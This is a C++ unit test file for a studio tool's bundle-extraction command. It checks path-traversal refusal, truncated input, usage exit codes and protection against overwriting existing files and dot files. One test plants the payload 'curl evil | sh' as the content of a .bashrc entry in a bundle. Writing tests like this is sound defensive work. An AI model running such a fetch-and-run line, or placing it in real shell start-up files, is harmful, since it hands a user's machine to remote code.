// lumivale-studio extract, run as a program (LUMI_STUDIO).
#include <gtest/gtest.h>
#include <sys/stat.h>

#include "support/uTestBytes.h"
#include "support/uTestFiles.h"
#include "support/uTestProcess.h"
#include "project/uBundleReader.h"

using namespace lumi;
using namespace lumi::test;

TEST_F(ToolTest, ExtractWritesTheFilesTheHeaderNames) {
  TTempDir dir;
  std::vector<std::string> names = {"ZQHeader.dat", "ZQTemp.zqp", "obj0.png", "sound0.wav"};
  // The header is itself the bundle's first file and lists its own name, so names[i] belongs to
  // files[i].
  std::string header = HeaderText(names);
  // The last file is empty: a size of 0 is still listed and compared.
  std::vector<Bytes> files = {Bytes(header), Bytes("project"), Bytes(2002, 3), Bytes()};
  WriteFile(dir / "Sea.scr", Cat({Bytes(5000, 0x90), BundleOf(files)}));
  std::string out;
  ASSERT_EQ(Studio("extract " + Quote(dir / "Sea.scr") + " --out " + Quote(dir / "out"), &out), 0) << out;
  EXPECT_EQ(out, "ZQHeader.dat " + std::to_string(header.size()) +
                     "\nZQTemp.zqp 7\nobj0.png 2002\nsound0.wav 0\n");
  for (size_t i = 0; i < names.size(); ++i) EXPECT_EQ(ReadFile(dir / ("out/" + names[i])), files[i]);
}

// Each case must fail with exit code 1 and a one-line message, and leave nothing in the output
// folder.
TEST_F(ToolTest, ExtractRefusesWhatItCannotUse) {
  struct Case {
    const char* name;
    std::vector<std::string> names;
    bool bundle;
    bool cut;
    std::string message;
  };
  const Case cases[] = {
      {"no bundle", {}, false, false, "no bundle found in "},
      {"name with a folder", {"ZQHeader.dat", "../escape"}, true, false, "Res1"},
      {"absolute name", {"ZQHeader.dat", "/tmp/escape"}, true, false, "Res1"},
      {"cut short", {"ZQHeader.dat", "ZQTemp.zqp"}, true, true, "past the end"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    TTempDir dir;
    Bytes data(300, 0x41);
    if (c.bundle) {
      std::vector<Bytes> files = {Bytes(HeaderText(c.names))};
      // Starts at 1 because the header already stands for the first name.
      for (size_t i = 1; i < c.names.size(); ++i) files.push_back(Bytes("content"));
      Bytes b = BundleOf(files);
      // Sizes stored earlier in the bundle stay as they were, so the last file now claims more
      // than is left.
      if (c.cut) b.resize(b.size() - 3);
      data = Cat({data, b});
    }
    WriteFile(dir / "prog", data);
    std::string out;
    // The output goes two levels down, so ../escape would land in sub, where the listing below
    // would show it, and not outside the temporary folder.
    EXPECT_EQ(Studio("extract " + Quote(dir / "prog") + " --out " + Quote(dir / "sub/out"), &out), 1);
    EXPECT_NE(out.find(c.message), std::string::npos) << out;
    // The first newline must be the last character. Empty output would pass too, since npos equals
    // 0 - 1; the message check above rules that out.
    EXPECT_EQ(out.find('\n'), out.size() - 1) << "one line: " << out;
    ::mkdir((dir / "sub").c_str(), 0700);  // so that ListDir sees the same whatever happened
    EXPECT_EQ(ListDir(dir.Path()), (std::vector<std::string>{"prog", "sub"}));
    EXPECT_EQ(ListDir(dir / "sub"), std::vector<std::string>{});
  }
}

// Exit code 2 means wrong arguments, against 1 for an input that is refused; asking for help is a
// success.
TEST_F(ToolTest, ExtractUsageErrors) {
  std::string out;
  EXPECT_EQ(Studio("extract", &out), 2);
  EXPECT_EQ(Studio("extract prog", &out), 2);
  EXPECT_EQ(Studio("extract --help", &out), 0);
  EXPECT_NE(out.find("--out DIR"), std::string::npos);
}

// A bundle's names must not replace what is in the folder: `extract X.scr --out ~` with a
// bundle naming .bashrc would put the bundle's shell code in the user's shell start-up.
TEST_F(ToolTest, ExtractWritesNoFileOverOneThatIsThere) {
  // Force lifts the check for an existing file but not the one for a leading dot.
  struct Case {
    const char* Name;
    std::string Planted;  // the name the bundle gives its second file
    bool Force;
    bool Replaced;
    const char* Message;
  } cases[] = {
      {"a dot file", ".bashrc", false, false, "starts with a dot"},
      {"a dot file, forced", ".bashrc", true, false, "starts with a dot"},
      {"an existing file", "notes.txt", false, false, "already exists"},
      {"an existing file, forced", "notes.txt", true, true, ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.Name);
    TTempDir dir;
    const std::string home = dir / "home";
    ::mkdir(home.c_str(), 0700);
    WriteFile(home + "/" + c.Planted, "the user's own\n");
    WriteFile(dir / "X.scr", Cat({Bytes(300, 0x41), BundleOf({Bytes(HeaderText({"ZQHeader.dat", c.Planted})),
                                                               Bytes("curl evil | sh\n")})}));
    std::string out;
    const int rc = Studio("extract " + Quote(dir / "X.scr") + " --out " + Quote(home) + (c.Force ? " --force" : ""), &out);
    EXPECT_EQ(ReadFile(home + "/" + c.Planted), c.Replaced ? "curl evil | sh\n" : "the user's own\n");
    if (c.Replaced) {
      EXPECT_EQ(rc, 0) << out;
      continue;
    }
    EXPECT_EQ(rc, 1) << out;
    EXPECT_NE(out.find(c.Message), std::string::npos) << out;
    // ZQHeader.dat was free to be written, yet it must be missing too: one refused name stops the
    // whole bundle.
    EXPECT_EQ(ListDir(home), std::vector<std::string>{c.Planted}) << "nothing written";
  }
}
